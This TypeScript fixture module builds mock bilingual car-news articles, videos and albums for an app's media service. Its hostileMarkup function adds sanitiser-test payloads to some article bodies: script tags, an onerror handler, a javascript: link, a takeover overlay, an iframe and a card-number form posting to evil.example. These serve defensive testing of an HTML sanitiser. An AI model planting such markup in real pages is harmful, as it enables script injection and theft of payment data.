/*
 * Builds, once at load, the fixed articles, videos and albums that the media service answers with.
 * The catalogue's makes and models become a list of cars, templates turn those cars into titles
 * and briefs in both languages, and arithmetic on a position decides ids, dates, view counts and
 * which optional fields are absent. The lists stay as built: the media state takes its first view
 * counts from them, and its title search walks them in this order. An article's HTML is written
 * only on request, because the caller supplies language and picture origin. Constants run top to
 * bottom, so each list must stand below what it reads.
 */
import { carMakes, carModels } from '../../seed/car_catalogue';

/** Text in both languages; the request's language picks one. */
export interface Bilingual {
  readonly ar: string;
  readonly en: string;
}

/** 1 general (listed under "all" only), 2 news, 3 event, 4 advice. */
export type ArticleTag = 1 | 2 | 3 | 4;

/**
 * Every optional field here is really undefined in some of the built articles, so a reader of this
 * type must cope with the absence of each one.
 */
export interface ArticleSeed {
  readonly id: string;
  readonly tag: ArticleTag;
  readonly title: Bilingual;
  readonly brief: Bilingual;
  readonly author: { readonly id: string; readonly name: Bilingual };
  /**
   * Comes with modelId from the same car, or both are undefined: the general articles are about no
   * car.
   */
  readonly makeId?: number;
  readonly modelId?: number;
  readonly thumbnail?: string;
  readonly publishedAt?: string;
  /** Picture paths; undefined leaves the key out of the answer. */
  readonly album?: readonly string[];
  readonly urlKeyword?: string;
  /**
   * Only the count to start from. The media state copies it into a map under the article's id and
   * counts there, so two articles with one id would share a counter.
   */
  readonly views: number;
  /** Carries the hostile markup that the app's sanitiser must remove. */
  readonly hostile: boolean;
}

export interface VideoSeed {
  readonly id: string;
  readonly title: Bilingual;
  readonly thumbnail: string;
  readonly publishedAt: string;
  readonly videoLink: string;
  /**
   * Follows the position in the list alone, true for 501 and false for 502. It tells nothing about
   * the form of videoLink, and the thumbnail path looks the same either way.
   */
  readonly isYoutubeImage: boolean;
  readonly views: number;
}

export interface AlbumSeed {
  readonly id: string;
  readonly title: Bilingual;
  readonly thumbnail: string;
  /** Undefined leaves the key out of the answer. */
  readonly createdAt?: string;
  /**
   * A list like modelIds, though each album built here holds exactly one make and one model, both
   * of the same car.
   */
  readonly makeIds: readonly number[];
  readonly modelIds: readonly number[];
  readonly imageUrls: readonly string[];
  readonly views: number;
}

// The public web site the article bodies link to (the staging build's site).
export const SITE = 'https://staging.orvanta.example';

/**
 * A template may ignore either name: the owners' club drive uses only the make, the summer tips
 * only the model. The article keeps both ids all the same, because they come from the car and not
 * from the text.
 */
type Template = (make: Bilingual, model: Bilingual) => { title: Bilingual; brief: Bilingual };

/**
 * templated() picks by position modulo the length of this array, so adding or removing an entry
 * changes the text of other articles too. With 6 templates for 24 news articles each text comes
 * four times, and its repeats stand 30 places apart in the car list, wrapped at the end.
 */
const news: Template[] = [
  (mk, md) => ({
    title: { ar: `وصول ${mk.ar} ${md.ar} 2027 إلى مصر بأسعار جديدة`, en: `${mk.en} ${md.en} 2027 arrives in Egypt with new prices` },
    brief: { ar: `أعلن الوكيل عن طرح ${md.ar} الجديدة بثلاث فئات وضمان خمس سنوات.`, en: `The agent launches the new ${md.en} in three trims with a five-year warranty.` },
  }),
  (mk, md) => ({
    title: { ar: `${mk.ar} ترفع أسعار ${md.ar} بنسبة تصل إلى 5%`, en: `${mk.en} raises ${md.en} prices by up to 5%` },
    brief: { ar: `الزيادة تشمل جميع الفئات اعتبارًا من أول الشهر المقبل.`, en: `The increase covers every trim from the first of next month.` },
  }),
  (mk, md) => ({
    title: { ar: `رسميًا: ${mk.ar} ${md.ar} المحدثة لدى الموزعين`, en: `Official: the facelifted ${mk.en} ${md.en} is now at dealers` },
    brief: { ar: `تصميم أمامي جديد وشاشة أكبر ونظام مساعدة للسائق.`, en: `A new front end, a larger screen and driver assistance.` },
  }),
  (mk, md) => ({
    title: { ar: `${mk.ar} ${md.ar} تتصدر مبيعات نوفمبر في مصر`, en: `${mk.en} ${md.en} tops November sales in Egypt` },
    brief: { ar: `أرقام مجلس معلومات سوق السيارات تكشف ترتيب الطرازات الأكثر مبيعًا.`, en: `The market council's figures show the best-selling models of the month.` },
  }),
  (mk, md) => ({
    title: { ar: `بدء إنتاج ${mk.ar} ${md.ar} المجمعة محليًا`, en: `Production of the locally assembled ${mk.en} ${md.en} begins` },
    brief: { ar: `المصنع يستهدف عشرة آلاف سيارة في العام الأول.`, en: `The plant aims at ten thousand cars in its first year.` },
  }),
  (mk, md) => ({
    title: { ar: `${mk.ar} تكشف عن ${md.ar} الهجينة للسوق المصري`, en: `${mk.en} unveils the hybrid ${md.en} for the Egyptian market` },
    brief: { ar: `استهلاك وقود أقل بنسبة 30% مع نفس مساحة المقصورة.`, en: `Thirty percent less fuel with the same cabin space.` },
  }),
];

const events: Template[] = [
  (mk, md) => ({
    title: { ar: `${mk.ar} تعرض ${md.ar} في معرض القاهرة للسيارات`, en: `${mk.en} shows the ${md.en} at the Cairo Motor Show` },
    brief: { ar: `الجناح يضم نسخة خاصة وعروض تمويل للزوار.`, en: `The stand holds a special edition and financing offers for visitors.` },
  }),
  (mk, md) => ({
    title: { ar: `عطلة قيادة تجريبية لـ ${mk.ar} ${md.ar} في القاهرة الجديدة`, en: `Test-drive weekend for the ${mk.en} ${md.en} in New Cairo` },
    brief: { ar: `التسجيل مفتوح مجانًا والأماكن محدودة.`, en: `Registration is free and places are limited.` },
  }),
  (mk) => ({
    title: { ar: `رحلة نادي ملاك ${mk.ar} إلى العين السخنة`, en: `${mk.en} owners club drives to Ain Sokhna` },
    brief: { ar: `أكثر من مئة سيارة شاركت في الرحلة السنوية.`, en: `More than a hundred cars joined the yearly drive.` },
  }),
  (mk) => ({
    title: { ar: `${mk.ar} تفتتح صالة عرض جديدة في الإسكندرية`, en: `${mk.en} opens a new showroom in Alexandria` },
    brief: { ar: `الصالة تضم مركز خدمة وقطع غيار أصلية.`, en: `The showroom comes with a service centre and genuine parts.` },
  }),
];

/**
 * Four templates serve 18 articles, so the first two texts come five times and the last two four
 * times.
 */
const advice: Template[] = [
  (mk, md) => ({
    title: { ar: `شراء ${mk.ar} ${md.ar} مستعملة: ماذا تفحص أولًا`, en: `Buying a used ${mk.en} ${md.en}: what to check first` },
    brief: { ar: `قائمة فحص من عشر نقاط قبل أن تدفع العربون.`, en: `A ten-point checklist before you pay the deposit.` },
  }),
  (mk, md) => ({
    title: { ar: `كل كم كيلومتر تحتاج ${mk.ar} ${md.ar} إلى الصيانة؟`, en: `How often should a ${mk.en} ${md.en} be serviced?` },
    brief: { ar: `جدول الصيانة الدورية وتكلفتها التقريبية.`, en: `The service schedule and what it roughly costs.` },
  }),
  (_mk, md) => ({
    title: { ar: `خمس نصائح للحفاظ على ${md.ar} في صيف مصر`, en: `Five tips to keep your ${md.en} cool in the Egyptian summer` },
    brief: { ar: `من ضغط الإطارات إلى سائل التبريد.`, en: `From tyre pressure to coolant.` },
  }),
  (mk, md) => ({
    title: { ar: `تمويل ${mk.ar} ${md.ar}: شرح المقدم والأقساط`, en: `Financing a ${mk.en} ${md.en}: down payment and instalments explained` },
    brief: { ar: `كيف تختار مدة التقسيط المناسبة لدخلك.`, en: `How to pick the instalment term that fits your income.` },
  }),
];

/**
 * Ready texts with no name to fill in. Each is used exactly once, so the length of this array is
 * also the number of general articles.
 */
const general: { title: Bilingual; brief: Bilingual }[] = [
  {
    title: { ar: 'سوق السيارات المصري في 2026 بالأرقام', en: "Egypt's car market in 2026 in numbers" },
    brief: { ar: 'المبيعات والأسعار والطرازات الأكثر طلبًا خلال العام.', en: 'Sales, prices and the most wanted models of the year.' },
  },
  {
    title: { ar: 'أسعار الوقود الجديدة: ماذا تعني للسائقين؟', en: 'New fuel prices: what they mean for drivers' },
    brief: { ar: 'حساب سريع لتكلفة الكيلومتر بعد القرار.', en: 'A quick look at the cost per kilometre after the decision.' },
  },
  {
    title: { ar: 'قواعد المرور الجديدة لعام 2027', en: 'The new traffic rules for 2027' },
    brief: { ar: 'الغرامات والمخالفات التي تغيرت.', en: 'The fines and offences that changed.' },
  },
  {
    title: { ar: 'دليل ترخيص السيارة خطوة بخطوة', en: 'Licensing your car, step by step' },
    brief: { ar: 'الأوراق المطلوبة والمواعيد والرسوم.', en: 'The papers, the appointments and the fees.' },
  },
  {
    title: { ar: 'السيارات الكهربائية في مصر: أين تشحن؟', en: 'Electric cars in Egypt: where to charge' },
    brief: { ar: 'خريطة محطات الشحن السريع على الطرق الرئيسية.', en: 'Fast chargers along the main roads.' },
  },
  {
    title: { ar: 'كيف تبيع سيارتك بسعر عادل', en: 'How to sell your car at a fair price' },
    brief: { ar: 'صور جيدة ووصف صادق وتقييم للسعر.', en: 'Good photos, an honest description and a price evaluation.' },
  },
];

const authors = [
  { id: 'a1', name: { ar: 'منى عبد الرحمن', en: 'Mona Abdelrahman' } },
  { id: 'a2', name: { ar: 'كريم فتحي', en: 'Karim Fathy' } },
  { id: 'a3', name: { ar: 'سارة الشريف', en: 'Sara El Sherif' } },
  { id: 'a4', name: { ar: 'أحمد نبيل', en: 'Ahmed Nabil' } },
];

/**
 * Each run of characters other than a-z and 0-9 becomes one hyphen, and hyphens at either end go.
 * "Egypt's car market in 2026 in numbers" gives "egypt-s-car-market-in-2026-in-numbers", and a
 * closing question mark leaves nothing behind. Text without a Latin letter or digit would give an
 * empty string, which is why the callers pass the English title.
 */
const slug = (s: string) =>
  s
    .toLowerCase()
    .replace(/[^a-z0-9]+/g, '-')
    .replace(/^-+|-+$/g, '');

/** A fixed spread of numbers, so every run of the gateway serves the same data. */
const spread = (i: number, mod: number, salt = 7) => (i * 2654435761 + salt * 40503) % mod;

/**
 * A fixed moment in place of the clock, so the dates are the same in every run. Months count from
 * zero here: 11 is December. Articles, videos and albums all count back from it in steps of HOUR,
 * so moving it shifts every date together.
 */
const NOW = Date.UTC(2026, 11, 26, 9, 0);
const HOUR = 3_600_000;

// The makes and models the articles are about, with their names in both languages.
const cars = carModels
  .filter((_, i) => i % 3 === 0)
  .map((m) => {
    // The `!` holds only while every chosen model's makeId exists among the makes. A model without
    // its make would leave this undefined, and the next line would throw while the module loads.
    const make = carMakes.find((k) => k.id === m.makeId)!;
    return { makeId: m.makeId, modelId: m.id, make: { ar: make.nameAr, en: make.nameEn }, model: { ar: m.nameAr, en: m.nameEn } };
  });

/**
 * Makes 58 articles from the templates and adds the 6 general ones, 64 in all, then sorts them by
 * a key computed from the build position. 1009 is prime and larger than 64, so no two keys are
 * equal and the order is fully fixed. Position 43, the fourth advice article, gets the smallest
 * key, 9, and therefore comes out first. A changed count or a new entry moves the positions after
 * it, and with them the ids, dates and gaps given out later.
 */
function templated(): { tag: ArticleTag; title: Bilingual; brief: Bilingual; car?: (typeof cars)[number] }[] {
  const out: { tag: ArticleTag; title: Bilingual; brief: Bilingual; car?: (typeof cars)[number] }[] = [];
  // Tag, templates and number of articles for each category. The order matters as well as the
  // numbers, because it sets the build positions from which the sort keys come.
  const groups: [ArticleTag, Template[], number][] = [
    [2, news, 24],
    [3, events, 16],
    [4, advice, 18],
  ];
  for (const [tag, templates, count] of groups) {
    for (let i = 0; i < count; i += 1) {
      // The step of 5 and the offset by tag start the categories at different cars: news takes 6,
      // 11, 16, events 9, 14, 19 and advice 12, 17, 22, each modulo the list's length. With an
      // empty car list the index is NaN, car is undefined and reading car.make throws at load.
      const car = cars[(i * 5 + tag * 3) % cars.length]!;
      out.push({ tag, car, ...templates[i % templates.length]!(car.make, car.model) });
    }
  }
  // No car is set here, so the `a.car?.` reads below give undefined for both ids.
  for (const g of general) out.push({ tag: 1, ...g });
  // Interleave the categories, as a newsroom publishes them.
  return out
    .map((a, i) => ({ a, key: spread(i, 1009) }))
    .sort((x, y) => x.key - y.key)
    .map((x) => x.a);
}

/**
 * Produces the three cases a reader has to tell apart: no album at all, an album with no pictures,
 * and one with 1 to 12 pictures. `i` is the place in the sorted list, not the build position.
 */
function albumOf(id: string, i: number): string[] | undefined {
  // Tested before the empty case, so a position that meets both, such as 24, has no album rather
  // than an empty one.
  if (i % 5 === 4) return undefined;
  if (i % 7 === 3) return [];
  // The remainder runs from 0 to 11, and the 1 added keeps this case from giving an empty list.
  // Position 0 has remainder 9 and so ten pictures, 3001-1.jpg to 3001-10.jpg.
  const n = 1 + spread(i, 12);
  return Array.from({ length: n }, (_, k) => `media/articles/${id}-${k + 1}.jpg`);
}

/**
 * The different divisors (9, 17, 11, 3 and those in albumOf) make the gaps fall in varying
 * combinations. 3009 is the first without a thumbnail, 3011 without a keyword, 3017 without a
 * date, while 3001, 3004 and every third one after carry the hostile markup. An undated article
 * still uses up its 31-hour step, so its neighbours are 62 hours apart.
 */
export const articles: readonly ArticleSeed[] = templated().map((a, i) => {
  // Numbered after the sort, so ids rise as the dates go back: 3001 is the newest and 3064 the
  // oldest.
  const id = String(3001 + i);
  return {
    id,
    tag: a.tag,
    title: a.title,
    brief: a.brief,
    author: authors[i % authors.length]!,
    makeId: a.car?.makeId,
    modelId: a.car?.modelId,
    thumbnail: i % 9 === 8 ? undefined : `media/articles/${id}.jpg`,
    // Newest first: one article every 31 hours; a few carry no date at all.
    publishedAt: i % 17 === 16 ? undefined : new Date(NOW - i * 31 * HOUR).toISOString(),
    album: albumOf(id, i),
    urlKeyword: i % 11 === 10 ? undefined : slug(a.title.en),
    views: 40 + spread(i, 24_000),
    hostile: i % 3 === 0,
  };
});

/**
 * Eleven characters from an alphabet of 64. Each video reads its own stretch of positions, 0 to 10
 * for the first and 11 to 21 for the second, and for the thirty videos at most built here the
 * results all differ.
 */
const youtubeId = (i: number) => {
  const abc = 'abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789_-';
  return Array.from({ length: 11 }, (_, k) => abc[spread(i * 11 + k, abc.length, 3)]).join('');
};

/** The video whose link carries no id: a channel page. */
export const VIDEO_WITHOUT_ID = 4;

// Video links in the forms the gateway sends: the watch page (some with parameters after the id,
// one with them before it), the short link, the embed address, and one link without an id.
const videoLink = (i: number) => {
  // Compared with the position and not with the video's id: position 4 is video 505. It returns
  // before the list of forms is reached, so the last form is first used at position 9.
  if (i === VIDEO_WITHOUT_ID) return 'https://www.youtube.com/@orvanta-cars';
  const v = youtubeId(i);
  return [
    `https://www.youtube.com/watch?v=${v}`,
    `https://youtu.be/${v}`,
    `https://www.youtube.com/embed/${v}`,
    `https://www.youtube.com/watch?v=${v}&t=42s&list=PLorvanta`,
    `https://m.youtube.com/watch?feature=share&v=${v}`,
  ][i % 5]!;
};

/**
 * Takes the first thirty cars, or fewer if the catalogue yields fewer; the list then simply ends
 * earlier. The dates go back 43 hours at a time, so this list too is newest first.
 */
export const videos: readonly VideoSeed[] = cars.slice(0, 30).map((car, i) => {
  const kinds: Bilingual[] = [
    { ar: `مراجعة ${car.make.ar} ${car.model.ar} 2027`, en: `${car.make.en} ${car.model.en} 2027 review` },
    { ar: `تجربة قيادة ${car.make.ar} ${car.model.ar}`, en: `Test drive: ${car.make.en} ${car.model.en}` },
    { ar: `${car.model.ar} من الداخل: المقصورة والتقنيات`, en: `Inside the ${car.model.en}: cabin and technology` },
  ];
  const id = String(501 + i);
  return {
    id,
    title: kinds[i % kinds.length]!,
    thumbnail: `media/videos/${id}.jpg`,
    publishedAt: new Date(NOW - i * 43 * HOUR).toISOString(),
    videoLink: videoLink(i),
    isYoutubeImage: i % 2 === 0,
    views: 120 + spread(i, 90_000, 11),
  };
});

const albumPlaces: Bilingual[] = [
  { ar: 'معرض القاهرة للسيارات', en: 'Cairo Motor Show' },
  { ar: 'جلسة تصوير في الصحراء البيضاء', en: 'Photo shoot in the White Desert' },
  { ar: 'إطلاق رسمي في العاصمة الإدارية', en: 'Official launch in the New Capital' },
  { ar: 'على طريق الساحل الشمالي', en: 'On the North Coast road' },
];

/** The album without a creation date. */
export const ALBUM_WITHOUT_DATE = 5;

/**
 * The first four picture counts are set by hand, and from position 4 the lookup gives undefined
 * and the computed count takes over: 905 has 20 pictures, 906 has 1 and 907 has 2. The count never
 * falls to 0, so the thumbnail, which is picture 1, is always also in imageUrls.
 */
export const albums: readonly AlbumSeed[] = cars.slice(0, 24).map((car, i) => {
  // Position 5, the one without a date, is album 906. There the createdAt key itself is absent,
  // not present with the value undefined.
  const id = String(901 + i);
  const place = albumPlaces[i % albumPlaces.length]!;
  // The newest hold many, one, two and three pictures; the others from one picture to twenty.
  const count = [12, 1, 2, 3][i] ?? 1 + spread(i, 20, 5);
  return {
    id,
    title: { ar: `${car.make.ar} ${car.model.ar}: ${place.ar}`, en: `${car.make.en} ${car.model.en}: ${place.en}` },
    thumbnail: `media/albums/${id}-1.jpg`,
    // One album was never given a creation date.
    ...(i === ALBUM_WITHOUT_DATE ? {} : { createdAt: new Date(NOW - i * 67 * HOUR).toISOString() }),
    makeIds: [car.makeId],
    modelIds: [car.modelId],
    imageUrls: Array.from({ length: count }, (_, k) => `media/albums/${id}-${k + 1}.jpg`),
    views: 60 + spread(i, 40_000, 13),
  };
});

/** The hostile markup some bodies carry: the app must show none of it at work. */
const hostileMarkup = (lang: 'ar' | 'en') =>
  [
    '<script>window.__articleScriptRan = true;</script>',
    '<img src="missing.jpg" onerror="window.__articleHandlerRan = true">',
    `<p><a href="javascript:window.__articleLinkRan = true">${lang === 'ar' ? 'اربح جائزة الآن' : 'Claim your prize now'}</a></p>`,
    `<div style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff">${lang === 'ar' ? 'تم اختراق التطبيق' : 'The app was taken over'}</div>`,
    '<iframe src="https://evil.example/frame"></iframe>',
    `<form action="https://evil.example/steal"><input name="card" placeholder="${lang === 'ar' ? 'رقم البطاقة' : 'Card number'}"><button>OK</button></form>`,
  ].join('');

/** The article as HTML, in the language asked for; pictures are addressed on `origin`. */
export function articleBody(a: ArticleSeed, lang: 'ar' | 'en', origin: string): string {
  const ar = lang === 'ar';
  // Built from the id alone, so the body shows a picture even for an article without thumbnail or
  // album.
  const picture = `${origin}/images/Images/Original/media/articles/${a.id}-body.jpg`;
  const parts = [
    `<p><strong>${a.brief[lang]}</strong></p>`,
    `<h2>${ar ? 'التفاصيل' : 'The details'}</h2>`,
    `<p>${
      ar
        ? 'أكدت مصادر في السوق أن الطلب مستمر في الارتفاع، وأن قوائم الانتظار لدى الموزعين تمتد لعدة أسابيع في بعض المحافظات.'
        : 'Market sources say demand keeps rising, and dealer waiting lists run several weeks in some governorates.'
    }</p>`,
    `<ul><li>${ar ? 'ضمان 5 سنوات أو 150,000 كم' : 'Warranty: 5 years or 150,000 km'}</li><li>${
      ar ? 'أول صيانتين مجانًا' : 'The first two services free'
    }</li><li>${ar ? 'تمويل حتى 84 شهرًا' : 'Financing up to 84 months'}</li></ul>`,
    `<figure><img src="${picture}" alt="${a.title[lang]}" width="1200" height="700"><figcaption>${a.title[lang]}</figcaption></figure>`,
    `<table><thead><tr><th>${ar ? 'الفئة' : 'Trim'}</th><th>${ar ? 'السعر (جنيه)' : 'Price (EGP)'}</th></tr></thead><tbody>` +
      `<tr><td>${ar ? 'القياسية' : 'Standard'}</td><td>1,250,000</td></tr>` +
      `<tr><td>${ar ? 'الفاخرة' : 'Luxury'}</td><td>1,480,000</td></tr></tbody></table>`,
    `<p>${ar ? 'للمزيد:' : 'More:'} <a href="${SITE}/${lang}/new-cars">${ar ? 'أسعار السيارات الجديدة' : 'new car prices'}</a>, ` +
      `<a dir="ltr" href="mailto:news@orvanta.example">news@orvanta.example</a>, <a dir="ltr" href="tel:+20225550123">+20 2 2555 0123</a>, ` +
      `<a>${ar ? 'موقع أورفانتا' : 'the Orvanta site'}</a></p>`,
  ];
  // Goes last, after the whole ordinary body, so a reader can check that the real content survives
  // when this part is removed.
  if (a.hostile) parts.push(hostileMarkup(lang));
  return parts.join('\n');
}
